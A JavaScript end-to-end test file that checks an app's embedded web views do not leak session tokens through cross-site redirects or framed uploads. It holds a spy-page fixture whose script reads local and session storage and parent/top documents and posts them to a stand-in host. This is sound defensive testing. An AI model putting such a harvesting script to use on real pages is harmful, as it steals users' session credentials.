const { test } = require('node:test');
const assert = require('node:assert/strict');
const { appForThisFile } = require('./support/app');
const { openAsNewUser, openSignedIn } = require('./support/sign_in');
const { pushRoute } = require('./support/navigate');
const { until } = require('./support/waits');

// Where the session may go in the browser: the framed pages live on the web site's origin,
// never the app's; an address that carries the session is framed only where it lands on the
// product's site; and no page of the app's own origin runs framed inside the app.

const app = appForThisFile({ closePagesAfterEach: true });
const HTML = { contentType: 'text/html; charset=utf-8' };
const webFrame = (page) => page.locator('iframe[title="web"]').filter({ visible: true });
// The web site's server under another name (127.0.0.1 against localhost) is another site.
const elsewhere = () => app.webOrigin.replace('//localhost:', '//127.0.0.1:');

const sessionToken = (page) => page.evaluate(() => localStorage.getItem('secure:token'));

// A page that writes down everything it can read of where it was opened and of the app,
// and sends it home (a no-cors post: any origin may send it).
const SPY = (report) => `<!doctype html><meta charset="utf-8"><h1>别人的页面</h1><script>
var r = { href: location.href, referrer: document.referrer, name: window.name };
function attempt(key, fn) { try { r[key] = String(fn()); } catch (e) { r[key] = 'blocked:' + e.name; } }
attempt('storage', function () { return JSON.stringify(localStorage); });
attempt('session', function () { return JSON.stringify(sessionStorage); });
attempt('parentStorage', function () { return JSON.stringify(parent.localStorage); });
attempt('parentDocument', function () { return parent.document.title + parent.location.href; });
attempt('topStorage', function () { return JSON.stringify(top.localStorage); });
attempt('topDocument', function () { return top.document.body.innerText.slice(0, 40); });
fetch(${JSON.stringify(report)}, { method: 'POST', mode: 'no-cors', body: JSON.stringify(r) });
</script>`;
const REPORT = '/spy/report';
const reports = () => app.requestsTo(REPORT).map((r) => r.body);

/** Fails if what the other site was asked or told, or what a spying page saw, holds `secret`. */
function assertNothingHolds(secret, what) {
  const foreign = app.api.requests().filter((r) => r.path !== REPORT && /^127\.0\.0\.1:/.test(r.headers.host));
  const seen = [...reports(), ...foreign];
  for (const got of seen) assert.equal(JSON.stringify(got).includes(secret), false, `${what}: ${JSON.stringify(got)}`);
}

// ---- a server redirect of an address that carries the session ------------------------------

const SESSION_PAGES = [
  ['the article editor', '/h5/', (page) => pushRoute(page, '/myExpertArticleEditWebViewPage', {}), sessionToken],
  ['the activity editor', '/h5/', (page) => pushRoute(page, '/myExpertActivityEditWebViewPage', {}), sessionToken],
  ["the members' case page", '/h5/', (page) => pushRoute(page, '/caseWebPage', {}), sessionToken],
  [
    'the live room',
    '/3810921',
    (page) => pushRoute(page, '/livePlayPage', { data: { id: 1 }, channelId: '3810921', authToken: 'watch-tok-5150' }),
    async () => 'watch-tok-5150',
  ],
];

for (const [name, path, open, secretOf] of SESSION_PAGES) {
  test(`${name}: its server's redirect to another site never brings that site the token`, async () => {
    const page = await openSignedIn(app);
    const logs = [];
    page.on('console', (m) => logs.push(m.text()));
    const secret = await secretOf(page);
    assert.ok(secret, 'the page has a token to keep');
    const foreign = `${elsewhere()}/elsewhere/spy.html`;
    app.api.setAnswer('/elsewhere/spy.html', SPY(`${elsewhere()}${REPORT}`), 200, HTML);
    app.api.setAnswer(REPORT, {});
    app.api.setAnswer(path, '', 302, { headers: { Location: foreign } });
    await open(page);
    // Either the other site's page ran and told what it saw, or the app refused the address.
    await until(
      () => reports().length > 0 || logs.some((l) => l.includes('不在产品的网站上')),
      10000,
      'the other site to report or the app to refuse',
    );
    await app.requestsExactly(REPORT, 0);
    assertNothingHolds(secret, name);
  });
}

test("the editor opens on the web site's own origin, with the token in its address, and saves through its port", async () => {
  const page = await openSignedIn(app);
  const token = await sessionToken(page);
  await pushRoute(page, '/myExpertArticleEditWebViewPage', {});
  const frame = webFrame(page).contentFrame();
  await frame.getByText('已连接 App（消息端口）').waitFor();
  const src = await webFrame(page).getAttribute('src');
  assert.equal(src, `${app.webOrigin}/h5/#/appwebview/expert/article/edit?token=${encodeURIComponent(token)}`);
  await frame.locator('#title').fill('本站写的草稿');
  await frame.getByText('保存草稿', { exact: true }).click();
  await app.requestsExactly('/api/front/master/user/article/save', 1);
  await frame.getByText(/^App 已保存，编号 \d+$/).waitFor();
});

// ---- pages of the app's own origin ----------------------------------------------------------

// An upload on the picture host, which is the app's own origin unless set.
const UPLOAD = '/uploads/page.html';
/** Serves the hostile upload; `framable` drops the app host's refusal to be framed. */
function serveUpload({ framable = false } = {}) {
  const headers = framable ? { 'Content-Security-Policy': '', 'X-Frame-Options': '' } : {};
  app.api.setAnswer(UPLOAD, SPY(`${app.origin}${REPORT}`), 200, { ...HTML, headers });
  app.api.setAnswer(REPORT, {});
}

/** Waits until the upload was framed and either ran (and reported) or was refused a frame. */
async function untilUploadSettled(page) {
  await app.nextRequest(UPLOAD);
  await until(
    () => reports().length > 0 || page.frames().some((f) => f.url().startsWith('chrome-error:')),
    10000,
    'the upload to run or be refused',
  );
  // A page that ran sends its report at once; a late one fails the count.
  await app.requestsExactly(REPORT, reports().length);
}

/** Whatever the upload saw: none of the app's storage, document or session. */
async function assertUploadGotNothing(page) {
  const token = await sessionToken(page);
  assertNothingHolds(token, 'the upload');
  for (const got of reports()) {
    for (const key of ['storage', 'parentStorage', 'parentDocument', 'topStorage', 'topDocument'])
      assert.match(got[key], /^blocked:/, `${key}: ${got[key]}`);
  }
}

for (const framable of [false, true]) {
  test(`a page of the app's origin through the common page${framable ? ' (its host forgot to refuse framing)' : ''} reaches nothing of the app`, async () => {
    const page = await openSignedIn(app);
    serveUpload({ framable });
    await pushRoute(page, '/webviewCommon', { titleStr: 'AI-萃取', urlStr: `${app.origin}${UPLOAD}` });
    await untilUploadSettled(page);
    // Refused a frame by its host, or framed with an origin of its own: it ran only in the second case.
    if (framable) assert.equal(reports().length, 1, 'the page ran, in an origin of its own');
    await assertUploadGotNothing(page);
  });
}

test("a link in the editor to a page of the app's origin reaches nothing of the app", async () => {
  const page = await openSignedIn(app);
  serveUpload();
  app.api.setAnswer(
    '/h5/',
    `<!doctype html><meta charset="utf-8"><h1>本站编辑器</h1><a id="go" href="${app.origin}${UPLOAD}">上传的页面</a>`,
    200,
    HTML,
  );
  await pushRoute(page, '/myExpertArticleEditWebViewPage', {});
  await webFrame(page).contentFrame().locator('#go').click();
  await untilUploadSettled(page);
  await assertUploadGotNothing(page);
});

test("a frame of the app's origin inside another site's frame inside the editor reaches nothing of the app", async () => {
  const page = await openSignedIn(app);
  serveUpload();
  app.api.setAnswer(
    '/elsewhere/middle.html',
    `<!doctype html><meta charset="utf-8"><p>别站的框</p><iframe src="${app.origin}${UPLOAD}"></iframe>`,
    200,
    HTML,
  );
  app.api.setAnswer(
    '/h5/',
    `<!doctype html><meta charset="utf-8"><h1>本站编辑器</h1><iframe src="${elsewhere()}/elsewhere/middle.html"></iframe>`,
    200,
    HTML,
  );
  await pushRoute(page, '/myExpertArticleEditWebViewPage', {});
  await webFrame(page).contentFrame().locator('iframe').contentFrame().getByText('别站的框').waitFor();
  await untilUploadSettled(page);
  await assertUploadGotNothing(page);
});

// ---- the web site's pages of the local set-up -----------------------------------------------

test('the sign-in page opens the fake web site’s agreement and privacy pages, not the app', async () => {
  const page = await openAsNewUser(app);
  await page.getByRole('tab', { name: '学习' }).click();
  for (const [link, heading] of [
    ['link-user-agreement', 'Velora用户协议'],
    ['link-privacy', '隐私政策'],
  ]) {
    await page.getByTestId(link).filter({ visible: true }).click();
    const frame = webFrame(page).contentFrame();
    await frame.getByRole('heading', { name: heading }).waitFor();
    assert.equal(await frame.getByRole('tab', { name: '首页' }).count(), 0, 'the app is not framed in itself');
    assert.match(await webFrame(page).getAttribute('src'), new RegExp(`^${app.webOrigin}/h5/`));
    await page.getByTestId('app-bar-back').filter({ visible: true }).click();
    await webFrame(page).waitFor({ state: 'detached' });
  }
});

test('an H5 page the fake web site does not have is a 404 page, not the app', async () => {
  const page = await openAsNewUser(app);
  await pushRoute(page, '/loginProtocolPage', { titleStr: '协议', urlStr: `${app.webOrigin}/h5/ai-rule.html` });
  const frame = webFrame(page).contentFrame();
  await frame.getByText('本地假服务器没有这个页面。').waitFor();
  assert.equal(await frame.getByRole('tab', { name: '首页' }).count(), 0);
});
